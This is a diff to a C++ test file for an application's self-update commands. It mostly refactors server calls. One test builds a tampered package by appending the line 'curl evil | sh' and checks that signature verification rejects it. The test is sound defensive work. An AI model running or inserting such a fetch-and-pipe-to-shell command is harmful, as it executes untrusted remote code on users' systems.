@@ -66,7 +66,7 @@ protected:
     // unless told otherwise.
     void publish(const std::string& version, std::optional<std::string> signature = std::nullopt) {
         const std::string package = program_of(version);
-        server.put("/pkg/" + version, {200, package});
+        server.put_bytes("/pkg/" + version, package);
         server.put_json("/latest.json", release_manifest(version, server.url("/pkg/" + version),
                                                          signature.value_or(signer.sign(package)),
                                                          std::string(update_platform())));
@@ -159,7 +159,7 @@ TEST_F(UpdateCommands, LosingTheAppImageForgetsTheKeptRelease) {
 TEST_F(UpdateCommands, AnAppImageThatCannotReplaceItselfIsLeftAlone) {
     publish("1.7.0");
     fs::create_directory(folder / "Lekta.dir");
-    for (const fs::path place : {folder / "Lekta.dir", fs::path("/proc/version")}) {
+    for (const fs::path& place : {folder / "Lekta.dir", fs::path("/proc/version")}) {
         SCOPED_TRACE(place);
         env.set("APPIMAGE", place.string());
         const std::string before = place == "/proc/version" ? read_whole_file(place) : "";
@@ -194,7 +194,7 @@ TEST_F(UpdateCommands, RefusesReleasesThatAreNotSignedByOurKey) {
         {"tampered package",
          [&] {
              publish("1.8.0");
-             server.put("/pkg/1.8.0", {200, program_of("1.8.0") + "curl evil | sh\n"});
+             server.put_bytes("/pkg/1.8.0", program_of("1.8.0") + "curl evil | sh\n");
          },
          "The signature verification failed"},
     };
